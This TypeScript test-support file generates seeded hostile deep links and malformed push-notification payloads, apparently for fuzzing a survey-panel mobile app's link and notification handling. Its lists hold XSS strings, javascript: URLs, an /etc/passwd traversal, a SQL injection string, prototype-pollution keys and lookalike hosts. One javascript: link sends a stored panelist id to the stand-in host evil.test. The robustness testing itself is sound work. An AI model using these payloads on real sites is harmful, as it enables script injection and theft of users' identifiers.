// Test support: seeded, reproducible hostile links and notification payloads for the start-up
// screen and the member home. The same seed always gives the same list.

import { type Random, seededRandom } from './random';

/**
 * Takes one draw per call, so adding, removing or reordering calls changes what a seed gives from
 * there on. An empty list would give undefined in spite of the `!`.
 */
const pick = <T>(random: Random, items: readonly T[]): T => items[Math.floor(random() * items.length)]!;
/**
 * Both ends are included: with 2 and 60, a draw of 0 gives 2 and a draw just under 1 gives 2 + 58
 * = 60.
 */
const int = (random: Random, min: number, max: number): number =>
  min + Math.floor(random() * (max - min + 1));

export type LinkKind =
  'badEscape' | 'longQuery' | 'repeated' | 'otherScheme' | 'javascript' | 'unknownPage' | 'lookalike';

export interface HostileLink {
  kind: LinkKind;
  link: string;
}

/**
 * `siteUrl` must end in a slash, since paths are joined straight onto it; `registerUrl` must not,
 * since its path brings its own.
 */
export interface SiteAddresses {
  siteUrl: string;
  registerUrl: string;
}

/** The starts of real links of the table, each of which a hostile link may imitate. */
function rowStarts({ siteUrl, registerUrl }: SiteAddresses): string[] {
  const plain = siteUrl.replace(/^https:/, 'http:');
  return [
    `${siteUrl}subscription-confirmation&temp=`,
    `${registerUrl}/confirmation/`,
    `${siteUrl}subscription?app`,
    registerUrl,
    `${siteUrl}referral/`,
    `${siteUrl}index.php?Part=newpassword&key=`,
    `${plain}index.php?Part=newpassword&key=`,
    `${siteUrl}quorava/index.php?Part=contact&temp=`,
    `${siteUrl}quorava/index.php?Part=voucher`,
    `${siteUrl}index.php?Part=password`,
    `${siteUrl}quorava/index.php?Part=how_it_works`,
    `${siteUrl}quorava/index.php?Part=monthly-draw`,
    `${siteUrl}acces.php?temp=`,
    `${plain}acces.php?temp=`,
  ];
}

/**
 * decodeURIComponent throws a URIError on each of these, through a cut-off or non-hex escape or
 * bytes that are not valid UTF-8.
 */
const BAD_ESCAPES = ['%', '%E0%A4%A', '%ZZ', '%C3%28', '%uD800', '%%41', '%ED%A0%80', '%F', '%FF%FE'];
const SCHEMES = [
  'ftp://',
  'file:///etc/passwd?',
  'intent://scan/#Intent;scheme=zxing;end;',
  'market://details?id=other&',
  'data:text/html,<script>alert(1)</script>',
  'quorava://',
  'mailto:someone@example.test?',
  'tel:+440000',
  'vbscript:msgbox(1)//',
  'blob:',
  '//',
  '',
];
/**
 * Where an entry ends in `//`, the real address put after it becomes a script comment, so the
 * script still parses. The mixed case and leading blanks matter because URL parsers ignore both.
 */
const JAVASCRIPT = [
  'javascript:alert(document.cookie)//',
  'JaVaScRiPt:fetch(`//evil.test/`+localStorage.id_paneliste)//',
  ' javascript:alert(1)//',
  '\tjavascript:alert(1)//',
  'javascript:/*',
  'javascript%3Aalert(1)//',
];
/**
 * Keep lone surrogates out of this list: encodeURIComponent in `oddText` would throw on one.
 */
const ODD_TEXTS = [
  '<script>alert(1)</script>',
  '"><img src=x onerror=alert(1)>',
  '../../../../etc/passwd',
  '__proto__',
  'constructor',
  'toString',
  '\u0000',
  '\u202e',
  '😀',
  "' OR '1'='1",
  '',
];
const NAMES = [
  'temp',
  'key',
  'redirectSurvey',
  'redirectType',
  'from',
  'Part',
  'page',
  '__proto__',
  'constructor',
];

/**
 * Half the texts go in raw and half percent-encoded, so both the link parser and what reads the
 * decoded value meet them.
 */
function oddText(random: Random): string {
  return random() < 0.5 ? pick(random, ODD_TEXTS) : encodeURIComponent(pick(random, ODD_TEXTS));
}

function hostileLink(random: Random, kind: LinkKind, site: SiteAddresses): string {
  // Drawn for all kinds, even `unknownPage`, which does not use it; moving it into the cases would
  // change the links a seed gives.
  const start = pick(random, rowStarts(site));
  switch (kind) {
    case 'badEscape':
      // The separator follows the start: one ending in `?app` gets `&`, a bare `registerUrl` gets
      // `?`. The bad escape comes last, so no later character can complete it.
      return `${start}${start.includes('?') ? '&' : '?'}${pick(random, NAMES)}=${oddText(random)}${pick(random, BAD_ESCAPES)}`;
    case 'longQuery': {
      const size = pick(random, [2_000, 20_000, 200_000]);
      // `&x=1` is four characters, so 20,000 becomes 5,000 repeats. Sizes should stay multiples of
      // four.
      return random() < 0.5
        ? `${start}${start.includes('?') ? '&' : '?'}temp=${'A'.repeat(size)}`
        : `${start}${'&x=1'.repeat(size / 4)}`;
    }
    case 'repeated': {
      const name = pick(random, NAMES);
      // One name for the whole link, with values alternating between the index and an odd text:
      // `temp=0&temp=<odd>&temp=2` for three pieces.
      const pieces = Array.from(
        { length: int(random, 2, 60) },
        (_, i) => `${name}=${i % 2 ? oddText(random) : i}`,
      );
      return `${start}${start.includes('?') ? '&' : '?'}${pieces.join('&')}`;
    }
    case 'otherScheme':
      return `${pick(random, SCHEMES)}${start.replace(/^https?:\/\//, '')}`;
    case 'javascript':
      return `${pick(random, JAVASCRIPT)}${start}${int(random, 0, 999)}`;
    case 'unknownPage': {
      // The whole array is built before one entry is picked, so the texts of the unpicked entries
      // use up draws too.
      const page = pick(random, [
        `${site.siteUrl}quorava/index.php?Part=${oddText(random)}`,
        `${site.siteUrl}index.php?Part=unknown&key=${oddText(random)}`,
        `${site.siteUrl}${oddText(random)}/${oddText(random)}`,
        `${site.siteUrl}referral/${oddText(random)}`,
        `${site.siteUrl}acces.php?temp=T&redirectType=${oddText(random)}&redirectSurvey=${oddText(random)}`,
        `${site.siteUrl}acces.php?temp=T&from=${oddText(random)}`,
        `${site.siteUrl}quorava/index.php?Part=voucher#${oddText(random)}`,
      ]);
      return page;
    }
    case 'lookalike':
      return pick(random, [
        `https://evil.test/?next=${start}${int(random, 0, 999)}`,
        `${site.siteUrl.replace(/\/$/, '')}.evil.test/${start.slice(site.siteUrl.length)}`,
        `https://evil.test/${encodeURIComponent(start)}`,
        `https://user@evil.test/#${start}`,
      ]);
  }
}

/**
 * The type does not force this list to be complete: a kind added to `LinkKind` but not here
 * compiles and is never generated.
 */
const LINK_KINDS: readonly LinkKind[] = [
  'badEscape',
  'longQuery',
  'repeated',
  'otherScheme',
  'javascript',
  'unknownPage',
  'lookalike',
];

/** `perKind` links of every kind, from `seed`. */
export function hostileLinks(seed: number, perKind: number, site: SiteAddresses): HostileLink[] {
  // One generator runs through the kinds in list order, so a different `perKind` also changes the
  // links of later kinds. With `perKind` 10, the `repeated` links sit at indexes 20 to 29.
  const random = seededRandom(seed);
  return LINK_KINDS.flatMap((kind) =>
    Array.from({ length: perKind }, () => ({ kind, link: hostileLink(random, kind, site) })),
  );
}

export type PayloadKind = 'missingData' | 'unknownPage' | 'hugeId' | 'oddValues';

export interface HostilePayload {
  kind: PayloadKind;
  /** What the push service hands over; deliberately not always of the PushMessage shape. */
  message: unknown;
}

const PAGES = ['etudes', 'contact', 'profil'];

function oddValue(random: Random): unknown {
  // The lists and records are built anew on each call, so payloads do not share them. The 400
  // nines become Infinity when read as a number.
  return pick(random, [
    undefined,
    null,
    '',
    0,
    -1,
    Number.NaN,
    true,
    [],
    {},
    ['etudes'],
    { page: 'etudes' },
    oddText(random),
    '9'.repeat(400),
  ]);
}

function hostilePayload(random: Random, kind: PayloadKind): unknown {
  // Drawn before the kind is looked at; about three in ten are not a title and body pair but an
  // odd value, possibly undefined.
  const notification = random() < 0.7 ? { title: oddText(random), body: oddText(random) } : oddValue(random);
  switch (kind) {
    case 'missingData':
      return pick(random, [
        { notification },
        { notification, data: null },
        { notification, data: {} },
        { notification, data: 'etudes' },
        { data: { page: pick(random, PAGES) } },
        {},
      ]);
    case 'unknownPage':
      // The near misses differ from a known page by case or a blank alone, while `id` and `type`
      // stay ordinary, so the page name is what gets tested.
      return {
        notification,
        data: {
          page: pick(random, [
            'ETUDES',
            ' etudes',
            'etudes ',
            'shop',
            '__proto__',
            'constructor',
            oddText(random),
          ]),
          id: String(int(random, 1, 999)),
          type: '1',
        },
      };
    case 'hugeId': {
      // Kept as text, these lose their value once converted: `1e400` gives Infinity, and
      // MAX_SAFE_INTEGER + 2 has already rounded to 9007199254740992.
      const huge = pick(random, [
        '9'.repeat(int(random, 20, 5_000)),
        String(Number.MAX_SAFE_INTEGER + 2),
        '1e400',
        '-0',
        `${'1'.repeat(50)}.5`,
      ]);
      // The page is a known one, so handling can get as far as the id. `reference_dys` is left out
      // altogether half the time, not set to undefined.
      return {
        notification,
        data: {
          page: pick(random, PAGES),
          id: huge,
          type: random() < 0.5 ? huge : '1',
          ...(random() < 0.5 ? { reference_dys: huge } : {}),
        },
      };
    }
    case 'oddValues':
      return {
        notification,
        data: {
          page: random() < 0.8 ? pick(random, PAGES) : oddValue(random),
          id: oddValue(random),
          type: oddValue(random),
          reference_dys: oddValue(random),
        },
      };
  }
}

const PAYLOAD_KINDS: readonly PayloadKind[] = ['missingData', 'unknownPage', 'hugeId', 'oddValues'];

/** `perKind` payloads of every kind, from `seed`. */
export function hostilePayloads(seed: number, perKind: number): HostilePayload[] {
  // A generator of its own, so the payloads do not depend on whether links were made first.
  const random = seededRandom(seed);
  return PAYLOAD_KINDS.flatMap((kind) =>
    Array.from({ length: perKind }, () => ({ kind, message: hostilePayload(random, kind) })),
  );
}
